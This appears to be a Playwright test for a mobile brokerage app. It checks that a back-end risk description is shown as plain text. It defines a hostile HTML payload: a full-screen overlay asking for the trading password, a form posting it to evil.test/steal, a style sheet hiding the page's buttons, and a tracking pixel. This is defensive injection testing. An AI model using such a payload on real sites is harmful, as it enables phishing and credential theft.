/**
 * A back end's document cannot dress up as the app: a risk description (501540) that brings a
 * full-screen overlay with a password box and a style sheet hiding every button shows its text only.
 */
import { expect, test } from '@playwright/test';
import { scenario } from './appSession';
import { expectShown, logInApplicant, PHONE_UA, SHOTS } from './support';
import { riskAssessment } from './walks/steps';

test.use({ userAgent: PHONE_UA, viewport: { width: 375, height: 667 } });

const ROOT = '#account_riskAssessmentResult';

const HOSTILE_DESCRIPTION =
  '<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:999999;background:#fff">' +
  '<p>系统升级，请重新输入交易密码</p><form action="https://evil.test/steal"><input type="password" name="pwd" id="nextBtn"></form>' +
  '</div><style>button,.main_btn,.link_btn{display:none!important}</style>' +
  '<p class="rr_desc">稳健型：您可以承受一定的投资风险。</p><a href="https://evil.test/">查看详情</a>' +
  '<img src="https://evil.test/track.gif">';

test('a risk description with an overlay, a password box and a style shows its text only', async ({ page }) => {
  await scenario(page, {
    answers: {
      '501540': {
        answer: {
          error_no: '0',
          results: [
            {
              remark: '稳健型',
              riskdesc: HOSTILE_DESCRIPTION,
              total_score: '30',
              investment_products: '债券',
              investment_term: '1-3年',
              lowestlevel: '0',
            },
          ],
        },
      },
    },
  });
  await logInApplicant(page, '13900000004');
  await expectShown(page, 'account/riskAssessment');
  await riskAssessment(page);
  await expectShown(page, 'account/riskAssessmentResult');

  const box = page.locator(`${ROOT} #riskLevel`);
  await expect(box).toContainText('系统升级，请重新输入交易密码');
  await expect(box).toContainText('稳健型：您可以承受一定的投资风险。');
  await expect(box).toContainText('查看详情');
  await expect(box.locator('style, [style], form, input, a, img, [id], [name]')).toHaveCount(0);
  await expect(box.locator('.rr_desc')).toHaveCount(1);
  const sheets = await page.locator('style').evaluateAll((list) => list.map((sheet) => sheet.textContent ?? ''));
  expect(sheets.filter((sheet) => sheet.includes('.main_btn,.link_btn'))).toEqual([]);

  // The page's own buttons are there and take the tap: nothing lies over them.
  await expect(page.locator('#loom_tapShield')).toHaveCount(0);
  for (const id of ['nextBtn', 'retestBtn']) {
    const button = page.locator(`${ROOT} #${id}`);
    await expect(button).toBeVisible();
    const hit = await button.evaluate((element) => {
      element.scrollIntoView({ block: 'center' });
      const { left, top, width, height } = element.getBoundingClientRect();
      return element.contains(document.elementFromPoint(left + width / 2, top + height / 2));
    });
    expect(hit, id).toBe(true);
  }
  await page.screenshot({ path: `${SHOTS}/documentProfile-riskResult.png`, fullPage: true });
});
